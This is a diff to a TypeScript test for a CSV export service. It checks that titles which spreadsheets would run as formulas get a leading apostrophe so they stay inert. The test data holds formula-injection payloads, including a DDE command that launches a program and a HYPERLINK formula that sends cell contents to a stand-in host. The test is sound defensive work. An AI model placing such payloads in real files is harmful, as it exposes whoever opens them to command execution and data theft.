@@ -33,6 +33,17 @@ function serviceWith(sources: Partial<ExportSources> = {}): ExportService {
 }
 
 const tricky = ["Milk, eggs", 'Say "hi"', "two\nlines", "=SUM(A1:A2)", "cr\rhere"];
+// Titles a spreadsheet would run, and how they are written: defused with a leading apostrophe.
+const formulas: readonly (readonly [string, string])[] = [
+  ["=1+2", "'=1+2"],
+  ["+1+cmd|' /C calc'!A0", "'+1+cmd|' /C calc'!A0"],
+  ["-2+3", "'-2+3"],
+  ["@SUM(A1:A2)", "'@SUM(A1:A2)"],
+  ["\t=1", "'\t=1"],
+  ["\r=1", "'\r=1"],
+  ['=HYPERLINK("http://x/?"&A1)\nnext', `'=HYPERLINK("http://x/?"&A1)\nnext`],
+  ["a=b-c", "a=b-c"],
+];
 
 beforeAll(async () => {
   AppClock.setForTesting(Clock.fixed(DateTime.utc(2025, 3, 7, 12)));
@@ -41,6 +52,7 @@ beforeAll(async () => {
   await database.test.db.execute("INSERT INTO collections (id, title, collapsed) VALUES ('c1', 'Été & Co', 0)");
   await insertEntries(database.test, [
     ...tricky.map((title, i) => ({ id: `e${i}`, title, createdAt: `2025-03-0${i + 1}T08:00:00.000Z` })),
+    ...formulas.map(([title], i) => ({ id: `f${i}`, title, body: i === 0 ? "- item" : null, createdAt: "2025-03-05T09:00:00.000Z" })),
     {
       id: "task",
       title: "Plan",
@@ -80,7 +92,10 @@ describe("ExportService", () => {
     expect(header).toEqual([...exportColumns]);
     expect(rows.every((row) => row.length === 18)).toBe(true);
     const byId = new Map(rows.map((row) => [row[0], Object.fromEntries(exportColumns.map((column, i) => [column, row[i]]))]));
-    expect(tricky.map((_, i) => byId.get(`e${i}`)?.title)).toEqual(tricky);
+    expect(tricky.map((_, i) => byId.get(`e${i}`)?.title)).toEqual(tricky.map((title) => (title.startsWith("=") ? `'${title}` : title)));
+    expect(formulas.map((_, i) => byId.get(`f${i}`)?.title)).toEqual(formulas.map(([, written]) => written));
+    expect(byId.get("f0")?.body).toBe("'- item");
+    expect(text).toContain("\r\nf0,2025-03-05T09:00:00.000Z,2025-03-05T09:00:00.000Z,,task,'=1+2,'- item,");
     expect(byId.get("e0")).toMatchObject({ created_at: "2025-03-01T08:00:00.000Z", kind: "task", archived_at: "", body: "", start: "", date_unit: "" });
     expect(byId.get("task")).toMatchObject({
       body: "**bold**",
